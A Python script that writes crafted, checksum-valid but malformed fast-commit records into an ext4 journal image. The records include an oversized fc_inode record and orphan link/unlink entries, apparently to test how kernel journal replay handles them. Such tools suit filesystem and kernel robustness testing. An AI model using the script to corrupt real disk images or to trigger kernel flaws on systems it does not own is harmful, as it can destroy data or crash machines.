#!/usr/bin/env python3
"""Overwrites the fast-commit area of an ext4 image's journal with crafted records.

Usage: ext4-fc-craft.py IMAGE MODE INODE [INODE2]
  MODE "bare":   block 0 holds a head, an fc_inode record of length 1000 for
                 INODE and a tail with a correct CRC32C (no valid prefix);
  MODE "prefix": block 0 holds a head and a tail (a valid, empty fast
                 commit), block 1 the fc_inode record of length 1000 and a
                 tail with a correct CRC32C;
  MODE "names":  block 0 holds a head, an fc_link record naming INODE
                 "k1.link" in the root, an fc_unlink record removing the
                 root's "k3" (INODE2) and a tail: name records with no
                 fc_inode record of their inodes.
The transaction id is taken from the head the killed guest left in block 0.
Prints the area's first journal block and the transaction id.
"""
import struct
import subprocess
import sys

TAG_LINK, TAG_UNLINK, TAG_INODE, TAG_TAIL, TAG_HEAD = 4, 5, 6, 8, 9


def crc32c(crc, data):
    # The register advanced over the bytes (reflected Castagnoli), never inverted.
    for b in data:
        crc ^= b
        for _ in range(8):
            crc = (crc >> 1) ^ (0x82F63B78 if crc & 1 else 0)
    return crc


def bmap(image, lblk):
    out = subprocess.run(["debugfs", "-R", "bmap <8> %d" % lblk, image], capture_output=True, text=True,
                         check=True).stdout.split()
    return int(out[-1])


class Block:
    def __init__(self, size):
        self.size = size
        self.data = bytearray(size)
        self.off = 0
        self.crc = 0

    def record(self, tag, value):
        rec = struct.pack("<HH", tag, len(value)) + value
        self.data[self.off:self.off + len(rec)] = rec
        self.off += len(rec)
        self.crc = crc32c(self.crc, rec)

    def tail(self, tid):
        # The tail's length runs to the last byte of the block.
        after = self.off + 12
        head = struct.pack("<HHI", TAG_TAIL, self.size - after - 1 + 8, tid)
        crc = crc32c(self.crc, head)
        self.data[self.off:after] = head + struct.pack("<I", crc)
        self.off = after
        self.crc = 0


def main():
    image, mode, ino = sys.argv[1], sys.argv[2], int(sys.argv[3])
    with open(image, "rb") as f:
        f.seek(1024 + 24)
        bsize = 1024 << struct.unpack("<I", f.read(4))[0]
        jsb_at = bmap(image, 0) * bsize
        f.seek(jsb_at)
        jsb = f.read(1024)
    maxlen = struct.unpack(">I", jsb[16:20])[0]
    nfc = struct.unpack(">I", jsb[84:88])[0] or 256
    first = maxlen - nfc + 1
    with open(image, "rb") as f:
        f.seek(bmap(image, first) * bsize)
        old = f.read(16)
    tag, length, features, tid = struct.unpack("<HHII", old[:12])
    if tag != TAG_HEAD or length != 8:
        sys.exit("no fast commit left in the area (tag %d)" % tag)
    head = struct.pack("<II", 0, tid)
    bad = struct.pack("<I", ino) + bytes([0xA5]) * 996
    blocks = [Block(bsize)]
    blocks[0].record(TAG_HEAD, head)
    if mode == "names":
        blocks[0].record(TAG_LINK, struct.pack("<II", 2, ino) + b"k1.link")
        blocks[0].record(TAG_UNLINK, struct.pack("<II", 2, int(sys.argv[4])) + b"k3")
    else:
        if mode == "prefix":
            blocks[0].tail(tid)
            blocks.append(Block(bsize))
        blocks[-1].record(TAG_INODE, bad)
    blocks[-1].tail(tid)
    with open(image, "r+b") as f:
        for i, b in enumerate(blocks):
            f.seek(bmap(image, first + i) * bsize)
            f.write(b.data)
    print("fast-commit area at journal block %d, transaction %d" % (first, tid))


if __name__ == "__main__":
    main()
